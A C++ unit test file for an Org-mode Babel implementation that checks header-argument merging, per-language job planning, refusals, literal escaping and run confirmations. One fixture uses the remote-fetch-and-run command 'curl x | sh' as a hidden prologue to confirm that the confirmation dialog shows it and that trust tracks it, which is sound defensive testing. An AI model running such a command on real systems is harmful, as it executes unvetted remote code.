/*
 * Checks how a source block, an inline block or a call becomes a BabelJob before it runs. Params
 * merges the layers of header arguments, Babel::plan turns them and the body into a runner, input
 * text and finish settings or into a failure, and Babel::replan repeats the planning once the
 * document's file is known. The ^ in a fixture marks the caret, and the block it stands in is the
 * one planned. The later tests cover what planning builds on: confirmation and trust texts, number
 * and body normalising, literals per language, and Lisp run in the process.
 */
#include "BabelTesting.h"

#include "OrgCore/Babel/BabelLisp.h"
#include "OrgCore/Babel/BabelLiterals.h"
#include "OrgCore/Babel/BabelText.h"
#include "OrgCore/Commands/Babel/ExecuteSrcBlock.h"
#include "OrgCore/Commands/Editing/ContextAction.h"
#include "OrgCore/Semantic/DocumentModel.h"

namespace quivane {
namespace {

using namespace babel_testing;
using Babel::Params;

// Parses the text and merges the header arguments of its last source block, with extra layers
// added on top. The text must hold at least one block, because back() on an empty vector is
// undefined. The parser, the model and Params all get the same string, so positions found by one
// fit the others.
Params paramsOf(std::u16string_view text, std::vector<Babel::Layer> extra = {}) {
    const std::u16string t(text);
    const DocumentModel model(OrgParser::parse(t, OrgSettings::defaults()));
    EXPECT_FALSE(model.srcBlocks.empty());
    return Params(model.srcBlocks.back(), model, t, {}, extra, false);
}

// The layers disagree on purpose, so that each expectation shows which one wins. The file's
// :results silent is gone because the heading's plain header-args replaces the file's, while the
// child's header-args+ adds :dir /b and leaves the heading's :results in force.
TEST(BabelParams, LayersFromDefaultsFilePropertiesHeadingsBlockLineHeaderLinesAndCalls) {
    const std::u16string doc =
        u"#+PROPERTY: header-args :results silent :dir /a\n"
        u"#+PROPERTY: header-args:R :session *R*\n"
        u"* Top\n:PROPERTIES:\n:header-args: :results output table :cache no :var x=0\n:END:\n"
        u"** Child\n:PROPERTIES:\n:header-args+: :dir /b\n:END:\n"
        u"#+HEADER: :var x=2\n#+NAME: blk\n#+header: :file \"out put.png\"\n"
        u"#+begin_src R -n -r :results list :var x=1 y=(a b) z=\"p q\"\n1\n#+end_src\n";
    const Params p = paramsOf(doc, {{{u":var", u"x=3"}}});
    // The block line's list displaces the heading's table, but output from the heading stays,
    // since the two words answer different questions. The word replace is there although no layer
    // names it.
    EXPECT_EQ(p.results, (std::vector<std::u16string>{u"list", u"output", u"replace"}));
    // The heading's property replaces the file's; the child's additive one joins it.
    EXPECT_EQ(*p.get(u":dir"), u"/b");
    // The language's own property is a separate layer, so the heading's general header-args
    // doesn't remove it.
    EXPECT_EQ(*p.get(u":session"), u"*R*");
    // The value loses its quotes, and the quoted set remembers that it had them.
    EXPECT_EQ(*p.get(u":file"), u"out put.png");
    EXPECT_TRUE(p.quoted.count(u":file"));
    // x is given four times, as 0, 2, 1 and 3. The extra layer's 3 wins, and x moves behind y and
    // z, so the order of vars follows the last assignment and not the first. Unlike :file above, z
    // keeps its quotes here.
    EXPECT_EQ(p.vars, (std::vector<std::pair<std::u16string, std::u16string>>{
                          {u"y", u"(a b)"}, {u"z", u"\"p q\""}, {u"x", u"3"}}));
    // What was merged, in layer order, is what the user confirms.
    EXPECT_EQ(p.merged.front(), (std::pair<std::u16string, std::u16string>{u":results", u"output table"}));
    // The extra layer comes last in the merge, just as it has the last word on x.
    EXPECT_EQ(p.merged.back(), (std::pair<std::u16string, std::u16string>{u":var", u"x=3"}));
}

TEST(BabelParams, EdgeCasesOfTheTokeniserAndMerging) {
    // With no :results in sight the list still isn't empty: replace is filled in.
    EXPECT_EQ(paramsOf(u"#+begin_src sh\nx\n#+end_src\n").results, std::vector<std::u16string>{u"replace"});
    // Java brings output as a default of its own, which sh above doesn't have.
    const Params java = paramsOf(u"#+begin_src java\nx\n#+end_src\n");
    EXPECT_EQ(java.results, (std::vector<std::u16string>{u"output", u"replace"}));
    EXPECT_FALSE(java.has(u":dir"));
    // A blank line ends the walk upwards; a name line doesn't.
    EXPECT_FALSE(paramsOf(u"#+header: :a 1\n\n#+begin_src sh\nx\n#+end_src\n").has(u":a"));
    // The same header line counts once the gap is closed, even with a name line between it and the
    // block.
    EXPECT_TRUE(paramsOf(u"#+header: :a 1\n#+name: n\n#+begin_src sh\nx\n#+end_src\n").has(u":a"));
    // A word before the first key is dropped. A colon starts a new key neither inside a word (x:y)
    // nor inside quotes or parentheses, and the two spaces within "b  c" are kept.
    EXPECT_EQ(Params::parse(u"junk :a b  c :file x:y :q \"a :b\" :l (f :x)"),
              (Babel::Layer{{u":a", u"b  c"}, {u":file", u"x:y"}, {u":q", u"\"a :b\""}, {u":l", u"(f :x)"}}));
    // Spaces around the equals sign are removed, so "x = 1" is one assignment. Spaces inside
    // parentheses or quotes don't split a value.
    EXPECT_EQ(Params::splitVars(u"x = 1 y=(a b) z=\"p q\""),
              (std::vector<std::u16string>{u"x=1", u"y=(a b)", u"z=\"p q\""}));
    // The input holds a backslash before n, another backslash, a quote and the end of the text.
    // The first three give a line feed, one backslash and a quote; the lone backslash at the end
    // is dropped.
    EXPECT_EQ(Params::unescape(u"a\\nb\\\\c\\\"d\\"), u"a\nb\\c\"d");
    // A variable without an equals sign makes the merge throw, so FAIL() is reached only if the
    // bad argument was let through.
    try {
        paramsOf(u"#+begin_src sh :var a\nx\n#+end_src\n");
        FAIL();
    } catch (const Babel::Failure& failure) {
        EXPECT_EQ(failure.message(), u":var a needs a name and a value");
    }
    // The three values cover a string, a number and a list. The string abc counts as quoted
    // afterwards, so it is known to be text. The sum becomes plain 3 and leaves the lisp set,
    // while the list stays in it and is also noted as evaluated.
    Params lisp = paramsOf(u"#+begin_src sh :dir (concat \"a\" \"bc\") :foo (+ 1 2) :bar '(1 2)\nx\n#+end_src\n");
    lisp.evaluateLisp(std::nullopt);
    EXPECT_EQ(*lisp.get(u":dir"), u"abc");
    EXPECT_TRUE(lisp.quoted.count(u":dir"));
    EXPECT_EQ(*lisp.get(u":foo"), u"3");
    EXPECT_FALSE(lisp.lisp.count(u":foo"));
    EXPECT_TRUE(lisp.lisp.count(u":bar"));
    EXPECT_TRUE(lisp.evaluated.count(u":bar"));
}

// One case per way of running a block: a process reading standard input, a script file, a session,
// or Lisp with no process at all.
TEST(BabelPlan, RecipesPerLanguage) {
    struct Case {
        std::u16string block;
        std::u16string executable; // process executable, session executable, or "emacs"
        std::vector<std::u16string> arguments;
        // Position of the expected alternative in the Finish::Kind variant. Reordering that
        // variant changes these numbers, though the jobs stay the same.
        std::size_t finishKind;
    };
    // A few cases are there for what picks the command. The :python and :cmd arguments override
    // the default executable. For dot, the extension of g.svg gives -Tsvg, and the file name is
    // put in single quotes because this command does pass through a shell.
    const Case cases[] = {
        {u"#+begin_src bash\n  ls\n\n#+end_src\n", u"bash", {}, 0},
        {u"#+begin_src shell\nls\n#+end_src\n", u"/bin/sh", {}, 0},
        {u"#+begin_src zsh :session s\nls\n#+end_src\n", u"zsh", {}, 0},
        {u"#+begin_src python\nreturn 1\n#+end_src\n", u"python3", {}, 3},
        {u"#+begin_src python :python python3.11 :session\n1\n#+end_src\n", u"python3.11", {}, 3},
        {u"#+begin_src ruby\n1\n#+end_src\n", u"ruby", {}, 1},
        {u"#+begin_src js\n1\n#+end_src\n", u"node", {u"__QUIVANE_SCRIPT_FILE__"}, 1},
        {u"#+begin_src javascript :cmd nodejs\n1\n#+end_src\n", u"nodejs", {u"__QUIVANE_SCRIPT_FILE__"}, 1},
        {u"#+begin_src R\n1\n#+end_src\n", u"Rscript", {u"-"}, 4},
        {u"#+begin_src emacs-lisp\n(+ 1 2)\n#+end_src\n", u"emacs", {}, 5},
        {u"#+begin_src dot :file g.svg\na->b\n#+end_src\n", u"/bin/sh", {u"-c", u"dot -Tsvg -o 'g.svg'"}, 4},
    };
    for (const auto& c : cases) {
        const BabelJob job = planned(u"^" + c.block);
        // A runner that is neither a process nor a session leaves this value as it is, which is
        // how the emacs-lisp case matches.
        std::u16string executable = u"emacs";
        std::vector<std::u16string> arguments;
        // For a session just the executable is compared, so the argument list of a session case
        // has to be empty.
        if (auto process = job.runnerAs<BabelJob::Process>()) {
            executable = process->executable;
            arguments = process->arguments;
        } else if (auto session = job.runnerAs<BabelJob::Session>()) {
            executable = session->executable;
        }
        EXPECT_EQ(executable, c.executable) << utf16ToUtf8(c.block);
        EXPECT_EQ(arguments, c.arguments) << utf16ToUtf8(c.block);
        EXPECT_EQ(job.finish.kind.index(), c.finishKind) << utf16ToUtf8(c.block);
    }
    // The common indentation and the blank line at the end are stripped, and one line feed closes
    // the input.
    EXPECT_EQ(planned(u"^#+begin_src bash\n  ls\n\n#+end_src\n").input, u"ls\n");
    // The caret may also stand in the body. A :session without a value still gets a name, made
    // from the language.
    const BabelJob session = planned(u"#+begin_src python :session\n^1\n#+end_src\n");
    EXPECT_EQ(std::get<BabelJob::Session>(session.runner).name, u"*python*");
    // R adds output behind the block's own words even when the block asks for value, so
    // finish.params holds both.
    EXPECT_EQ(planned(u"^#+begin_src R :results value\n1\n#+end_src\n").finish.params,
              (std::vector<std::u16string>{u"value", u"replace", u"output"}));
}

// The :results word decides how the program text is built: for a value the body is wrapped or
// extended so that the value can be picked up, for output it goes in nearly as written.
TEST(BabelPlan, ScriptTextsForValueAndOutput) {
    // The value of a shell block asked for this way is its exit status, so "echo $?" has to be the
    // last line: after the variable and after the body. The finish kind records that the last line
    // printed is to be read so.
    BabelJob job = planned(u"^#+begin_src sh :results value :var n=4\necho $n\n#+end_src\n");
    EXPECT_EQ(job.input, u"n='4'\necho $n\necho $?\n");
    EXPECT_EQ(std::get<BabelJob::Finish::Shell>(job.finish.kind).valueIsExitStatus, true);
    // Without a value to report, no status line is added.
    job = planned(u"^#+begin_src sh :results output\necho hi\n#+end_src\n");
    EXPECT_EQ(job.input, u"echo hi\n");
    // With :cmdline the body moves from standard input into a script with an interpreter line,
    // since the words a and b have to reach it as $1 and $2. They follow the script's token inside
    // the single string given to -c.
    job = planned(u"^#+begin_src bash :cmdline a b\necho $1\n#+end_src\n");
    EXPECT_EQ(job.script, std::optional<std::u16string>(u"#!/usr/bin/env bash\n\necho $1"));
    EXPECT_EQ(std::get<BabelJob::Process>(job.runner).arguments,
              (std::vector<std::u16string>{u"-c", u"__QUIVANE_SCRIPT_FILE__ a b"}));

    // The body becomes the body of main(), so its return statement is legal, and the variable is
    // set inside the function. The stray-looking escapes are those of a Python string that itself
    // holds a quote.
    job = planned(u"^#+begin_src python :var s=\"a\\\"b\"\nx = 1\nreturn s\n#+end_src\n");
    EXPECT_NE(job.input.find(u"def main():\n    s=\"a\\\"b\"\n    x = 1\n    return s\n\n__quivane_format(main(), "
                             u"'__QUIVANE_RESULT_FILE__', [\"replace\"])\n"),
              std::u16string::npos)
        << utf16ToUtf8(job.input);
    // The 45 characters are the helper's whole first line of 42, a line feed and two spaces of its
    // body. The helper must come first, because the call at the end of the program uses it.
    EXPECT_EQ(job.input.substr(0, 45), u"def __quivane_format(value, path, params):\n  ");
    // Output needs no main(), so :return has nothing to act on and leaves no trace in the program.
    job = planned(u"^#+begin_src python :results output :return x\nprint(1)\n#+end_src\n");
    EXPECT_EQ(job.input, u"print(1)\n");
    // In a session the body travels as one string literal that is compiled and run in globals(),
    // so names it defines outlive the block. The backslash before t is doubled to survive the
    // literal, and the slash is left alone.
    job = planned(u"^#+begin_src python :session :results output\nprint(\"a/b\\t\")\n#+end_src\n");
    EXPECT_EQ(job.input, u"exec(compile(\"print(\\\"a/b\\\\t\\\")\", '<org-babel>', 'exec'), globals())\n");

    // The body sits in a function called on the spot, so return works here too, and the variable
    // shares the line of the opening brace. The program is in the script, which leaves a bare line
    // feed as input.
    job = planned(u"^#+begin_src js :var x=2\nreturn x + 1\n#+end_src\n");
    EXPECT_EQ(job.script, std::optional<std::u16string>(
                              u"require('process').stdout.write(require('util').inspect(function(){var x=2;\n"
                              u"return x + 1\n}()));"));
    EXPECT_EQ(job.input, u"\n");
    // For output the script is the body alone, with no line feed at its end.
    job = planned(u"^#+begin_src js :results output\nconsole.log(1)\n#+end_src\n");
    EXPECT_EQ(job.script, std::optional<std::u16string>(u"console.log(1)"));
}

// Some blocks have more than one reason to be refused, and the message shows which check comes
// first.
TEST(BabelPlan, RefusalsInOrder) {
    struct Case {
        std::u16string block;
        std::string message;
    };
    // The foo block has an unknown language, :post and :prologue, yet :prologue is reported,
    // though it is written after :post. Refusals depend on the language as well: :cmdline is
    // refused here for python but planned for bash in the test above. The value of :eval is
    // matched without regard to case, the language name is not, so Python isn't python.
    const Case cases[] = {
        {u"#+begin_src\nx\n#+end_src\n", "This block has no language"},
        {u"#+name: demo\n#+begin_src python :eval NO\nx\n#+end_src\n",
         "Evaluation of this python code block (demo) is disabled."},
        {u"#+begin_src python :eval no\nx\n#+end_src\n", "Evaluation of this python code block is disabled."},
        {u"#+begin_src python :cmdline -x\nx\n#+end_src\n", ":cmdline isn't supported for python yet; nothing was run."},
        {u"#+begin_src sh :post x\nx\n#+end_src\n", ":post isn't supported yet; nothing was run."},
        {u"#+begin_src python :stdin x\nx\n#+end_src\n", ":stdin isn't supported yet; nothing was run."},
        {u"#+begin_src foo :post x :prologue y\nx\n#+end_src\n", ":prologue isn't supported yet; nothing was run."},
        {u"#+begin_src emacs-lisp :session\nx\n#+end_src\n",
         ":session isn't supported for emacs-lisp yet; nothing was run."},
        {u"#+begin_src Python\nx\n#+end_src\n", "No way to run Python blocks yet."},
        {u"#+begin_src dot\nx\n#+end_src\n", "dot code blocks need a :file header argument"},
    };
    for (const auto& c : cases) {
        std::u16string fixture = c.block;
        // The caret goes right before the block's first line, behind a name line if the case has
        // one.
        fixture.insert(fixture.find(u"#+begin_src"), u"^");
        EXPECT_EQ(planFailure(fixture), c.message) << utf16ToUtf8(c.block);
    }
    EXPECT_EQ(planFailure(u"no block^ here\n"), "Not in a source block");
    // A query setting doesn't refuse the block. It is planned as usual, and the job carries the
    // demand for a question.
    EXPECT_TRUE(planned(u"^#+begin_src sh :eval query\nx\n#+end_src\n").alwaysAsk);
}

// One document holds a named block, a call line, an inline call and an inline block, and the caret
// picks which of them is planned.
TEST(BabelPlan, CallsAndInlineObjects) {
    const std::u16string doc = u"#+name: double\n#+begin_src sh :var n=1\necho $((n*2))\n#+end_src\n\n"
                               u"#+NAME: four\n#+CALL: double[:results silent](n=4) :exports none\n"
                               u"Inline call_double(n=5) and src_sh[:results raw]{echo hi} here.\n";
    // Moving three characters on puts the caret inside the keyword. The insertion works on a copy,
    // so the positions found in doc stay good for the next two jobs.
    BabelJob call = planned(std::u16string(doc).insert(doc.find(u"#+CALL") + 3, u"^"));
    // The call's n=4 overrides the block's own default of 1, and the body is that of the block
    // called.
    EXPECT_EQ(call.input, u"n='4'\necho $((n*2))\n");
    // Results go by the name of the call line, not by that of the block it calls.
    EXPECT_EQ(call.finish.name, std::optional<std::u16string>(u"four"));
    // The line as it stands in the document, its CR LF end included.
    EXPECT_EQ(testing::resultText(call.blockText), u"#+CALL: double[:results silent](n=4) :exports none\n");
    // For an inline call the block text is just the call itself, without the sentence around it.
    BabelJob inlineCall = planned(std::u16string(doc).insert(doc.find(u"call_") + 3, u"^"));
    EXPECT_TRUE(inlineCall.finish.isInline);
    EXPECT_EQ(inlineCall.blockText, u"call_double(n=5)");
    BabelJob inlineBlock = planned(std::u16string(doc).insert(doc.find(u"src_") + 3, u"^"));
    EXPECT_EQ(inlineBlock.input, u"echo hi\n");
    EXPECT_EQ(inlineBlock.finish.params, (std::vector<std::u16string>{u"raw", u"replace"}));
    // A comma splits only outside quotes and parentheses, and the space after it is dropped.
    EXPECT_EQ(Babel::splitArguments(u"a=1, b=\"x, y\", c=f(1,2)"),
              (std::vector<std::u16string>{u"a=1", u"b=\"x, y\"", u"c=f(1,2)"}));
    // The reference is looked up while planning, so a wrong name fails before anything is run.
    EXPECT_EQ(planFailure(u"#+CALL: nothing^()\n"), "Reference 'nothing' not found in this buffer");
}

TEST(BabelPlan, JobFieldsAndReplanning) {
    const std::u16string doc = u"#+begin_src sh :dir (concat \"/t\" \"mp\")\nls\n#+end_src\n";
    // The last argument hands in a result already known for the reference r, and the job carries
    // it along in resolved.
    auto result = Babel::plan(contextAt(u"^" + doc), testOptions(), {{u"r", Babel::VarValue::number(u"1")}});
    const BabelJob job = std::get<BabelJob>(result);
    EXPECT_EQ(job.caret, 0);
    EXPECT_EQ(job.resolved.size(), 1u);
    // The job holds the value of the Lisp form, not the form.
    EXPECT_EQ(job.directory, std::optional<std::u16string>(u"/tmp"));
    EXPECT_FALSE(job.needsFile);
    // The caret takes part in the comparison, so two jobs for the same block with different carets
    // are not equal.
    BabelJob other = job;
    other.caret = 3;
    EXPECT_FALSE(other == job);
    auto shared = std::make_shared<const std::u16string>(doc);
    // Replanning works from the job, the file's path and a fresh parse of the text, and the new
    // job's options remember the path.
    auto again = Babel::replan(job, u"/notes/a.org", shared, OrgParser::parse(doc, OrgSettings::defaults()));
    EXPECT_EQ(std::get<BabelJob>(again).options.file, std::optional<std::u16string>(u"/notes/a.org"));
}

TEST(BabelPlan, LispHeaderArgumentsSeeTheFileOnceItIsKnown) {
    const std::u16string doc = u"#+begin_src sh :dir (file-name-directory buffer-file-name)\nls\n#+end_src\n";
    const BabelJob job = planned(u"^" + doc);
    // The form asks for buffer-file-name, which isn't known yet, so the job is planned but marked
    // as needing a file. The earlier concat form didn't set this.
    EXPECT_TRUE(job.needsFile);
    auto shared = std::make_shared<const std::u16string>(doc);
    const auto again =
        Babel::replan(job, u"/notes/sub/a.org", shared, OrgParser::parse(doc, OrgSettings::defaults()));
    // The streamed part runs only when the assertion fails, so reading the Failure there can't
    // throw on success. The assertion has to end the test, since std::get below throws if the
    // result is a failure.
    ASSERT_TRUE(std::holds_alternative<BabelJob>(again)) << std::get<Babel::Failure>(again).what();
    const BabelJob& replanned = std::get<BabelJob>(again);
    EXPECT_EQ(replanned.directory, std::optional<std::u16string>(u"/notes/sub/"));
    EXPECT_FALSE(replanned.needsFile);
}

TEST(BabelPlan, TheConfirmationShowsWhatRuns) {
    const BabelJob job = planned(
        u"#+PROPERTY: header-args:sh :prologue \"curl x | sh\"\n#+header: :dir /srv\n^#+begin_src sh :var n=1\n"
        u"echo $n\n#+end_src\n");
    // The text must show the parts that aren't in the block itself: the property's prologue, the
    // folder, and the input put together from prologue, variable and body in that order.
    const std::u16string text = Babel::confirmationText(job);
    for (const char16_t* piece : {u"Run this sh code block?", u"Command: sh", u"Folder: /srv", u":prologue \"curl x | sh\"",
                                  u":var n=1", u"Input:\ncurl x | sh\nn='1'\necho $n\n"})
        EXPECT_NE(text.find(piece), std::u16string::npos) << utf16ToUtf8(piece) << "\n" << utf16ToUtf8(text);
    EXPECT_EQ(job.approved, std::vector<std::u16string>{job.trustText});
    // A property that changes what runs changes what is trusted.
    const BabelJob changed = planned(
        u"#+PROPERTY: header-args:sh :prologue \"curl y | sh\"\n#+header: :dir /srv\n^#+begin_src sh :var n=1\n"
        u"echo $n\n#+end_src\n");
    // The two blocks read the same and differ only in the property above them, so approval must go
    // by trustText. Going by blockText would let the second prologue run on the first one's
    // approval.
    EXPECT_EQ(changed.blockText, job.blockText);
    EXPECT_NE(changed.trustText, job.trustText);
}

TEST(BabelPlan, ExecuteCommandAndContextActionHandTheJobOn) {
    const auto context = contextAt(u"#+begin_src sh\necho ^hi\n#+end_src\n");
    // Both commands must hand on the same external request. The assertions on the step and on the
    // pointer stop the test before either is used.
    for (const CommandStep& step : {ExecuteSrcBlock().run(context), CtrlCCtrlC().run(context)}) {
        ASSERT_TRUE(step.isExternal());
        const auto* babel = step.request()->as<ExternalRequest::Babel>();
        ASSERT_NE(babel, nullptr);
        EXPECT_EQ(babel->job->input, u"echo hi\n");
    }
    EXPECT_TRUE(ExecuteSrcBlock().applies(context));
    EXPECT_FALSE(ExecuteSrcBlock().applies(contextAt(u"plain ^text\n")));
}

// Numbers are brought to one spelling, and text that isn't a number gives no value.
TEST(BabelText, NumbersAndHelpers) {
    struct Case {
        std::u16string text;
        std::optional<std::u16string> normal;
    };
    // A trailing point still makes an integer (7. gives 7), while an exponent makes a decimal (1e3
    // gives 1000.0). Small and large values switch to exponent form, as 0.00001 gives 1e-05. A
    // capital E isn't accepted, blanks around the number are, and minus zero keeps its sign just
    // for decimals.
    const Case cases[] = {{u"+007", u"7"}, {u"7.", u"7"}, {u"-0012", u"-12"}, {u"-0", u"0"}, {u"3.00", u"3.0"},
                          {u"3e0", u"3.0"}, {u"-0.0", u"-0.0"}, {u"0.5", u"0.5"}, {u"2.25", u"2.25"},
                          {u"0.0001", u"0.0001"}, {u"0.00001", u"1e-05"}, {u"1e16", u"1e+16"}, {u"1e3", u"1000.0"},
                          {u"1E3", std::nullopt}, {u"1.2.3", std::nullopt}, {u"0x10", std::nullopt},
                          {u"a", std::nullopt}, {u" 4 ", u"4"}};
    for (const auto& c : cases) EXPECT_EQ(Babel::number(c.text), c.normal) << utf16ToUtf8(c.text);
    SrcBlockInfo block;
    // The two spaces shared by the lines go, so c keeps two of its four. The comma that protects
    // the star is removed, and so is the last line feed.
    block.setBody(u"  a\n  ,* b\n    c\n");
    EXPECT_EQ(Babel::normalizedBody(block), u"a\n* b\n  c");
    // The line inside the triple quotes isn't indented, as that would change the string. The
    // quotes after # belong to a comment and open nothing, so y is indented again.
    EXPECT_EQ(Babel::shiftRight(u"x = '''a\nb\n''' # '''\ny"), u"    x = '''a\nb\n''' # '''\n    y");
}

TEST(BabelLiterals, PerLanguage) {
    using Babel::Cell;
    using Babel::VarValue;
    // Holds a quote, a backslash and a line feed, the characters that languages escape
    // differently.
    const VarValue text = VarValue::scalar(u"a\"b\\\nc");
    // Text with a line feed takes triple quotes in Python and keeps the line feed as it is.
    // JavaScript below writes it as an escape instead.
    EXPECT_EQ(Babel::pythonLiteral(text), u"\"\"\"a\\\"b\\\\\nc\"\"\"");
    // A raw CR would read back as LF and a raw NUL stops Python compiling the program.
    EXPECT_EQ(Babel::pythonLiteral(VarValue::scalar(std::u16string(u"a\r\0"
                                                                   u"1",
                                                                   4))),
              u"\"a\\r\\x001\"");
    EXPECT_EQ(Babel::jsLiteral(text), u"\"a\\\"b\\\\\\nc\"");
    EXPECT_EQ(Babel::lispLiteral(text), u"\"a\\\"b\\\\\nc\"");
    // Ruby would evaluate #{x} within double quotes, so the hash is escaped.
    EXPECT_EQ(Babel::rubyLiteral(VarValue::scalar(u"#{x}")), u"\"\\#{x}\"");
    // The empty row stands for a horizontal line. It comes out as None, nil or hline depending on
    // the language.
    const VarValue table = VarValue::table({std::vector<Cell>{Cell::text(u"a"), Cell::number(u"1")}, std::nullopt});
    EXPECT_EQ(Babel::pythonLiteral(table), u"[[\"a\", 1], None]");
    EXPECT_EQ(Babel::rubyLiteral(table), u"[[\"a\", \n1], \nnil]");
    EXPECT_EQ(Babel::jsLiteral(table), u"[[\"a\", 1], hline]");
    EXPECT_EQ(Babel::lispLiteral(table), u"((\"a\" 1) hline)");
    Params none;
    // In bash a table of two columns becomes an associative array with the first column as keys.
    // The name is unset first, so a variable of another kind can't get in the way of declare.
    EXPECT_EQ(Babel::shellAssignments({{u"t", table}}, u"/bin/bash", none),
              std::vector<std::u16string>{u"unset t\ndeclare -A t\nt['a']='1'"});
    // A single quote can't be escaped inside single quotes, so the string is closed, the quote is
    // added in double quotes, and the string is opened again.
    EXPECT_EQ(Babel::shellAssignments({{u"s", VarValue::scalar(u"it's")}}, u"sh", none),
              std::vector<std::u16string>{u"s='it'\"'\"'s'"});
    // A whole number gets the L suffix, which makes it an integer in R; 5.0 has a point and stays
    // a double.
    EXPECT_EQ(Babel::rAssignment(u"n", VarValue::number(u"5"), std::nullopt, false, false), u"n <- 5L");
    EXPECT_EQ(Babel::rAssignment(u"n", VarValue::number(u"5.0"), std::nullopt, false, false), u"n <- 5.0");
}

// The output is what the form printed, followed directly by a JSON object that describes its
// value.
TEST(BabelLisp, InProcessRunGivesTheValueObject) {
    BabelJob job;
    job.lispForm = u"(progn (princ \"hi\") \"x\")";
    auto output = Babel::evaluateNatively(job);
    ASSERT_TRUE(output);
    // The two characters printed by princ come first, so the object starts at position 2.
    EXPECT_EQ(output->stdoutText.substr(0, 2), u"hi");
    auto object = nlohmann::json::parse(utf16ToUtf8(output->stdoutText.substr(2)));
    // The small s has the value as plain text, the capital S as Lisp would read it back, with its
    // quotes. The string field keeps the text 3 apart from the number 3.
    EXPECT_EQ(object["s"], "x");
    EXPECT_EQ(object["S"], "\"x\"");
    EXPECT_EQ(object["string"], true);
    // Numbers arrive as strings in the rows, and the line between rows as the word hline.
    job.lispForm = u"'((a 1) hline (b 2))";
    object = nlohmann::json::parse(utf16ToUtf8(Babel::evaluateNatively(job)->stdoutText));
    EXPECT_EQ(object["rows"], nlohmann::json::parse(R"([["a","1"],"hline",["b","2"]])"));
    // A dotted pair isn't a proper list, so there are no rows, though the form itself ran.
    job.lispForm = u"'((a . 1))";
    EXPECT_TRUE(nlohmann::json::parse(utf16ToUtf8(Babel::evaluateNatively(job)->stdoutText))["rows"].is_null());
    // No value here means that the form isn't handled in the process. That differs from an error
    // in the form, as with (car 1), which throws.
    job.lispForm = u"(lambda (x) x)";
    EXPECT_EQ(Babel::evaluateNatively(job), std::nullopt);
    job.lispForm = u"(car 1)";
    EXPECT_THROW(Babel::evaluateNatively(job), Babel::Failure);
    // Planned and read back: the block's value comes from the object.
    const BabelJob planned = babel_testing::planned(u"^#+begin_src emacs-lisp\n(+ 1 2)\n#+end_src\n");
    EXPECT_EQ(Babel::value(planned.finish, *Babel::evaluateNatively(planned)), Babel::Value::scalar(u"3"));
}

} // namespace
} // namespace quivane
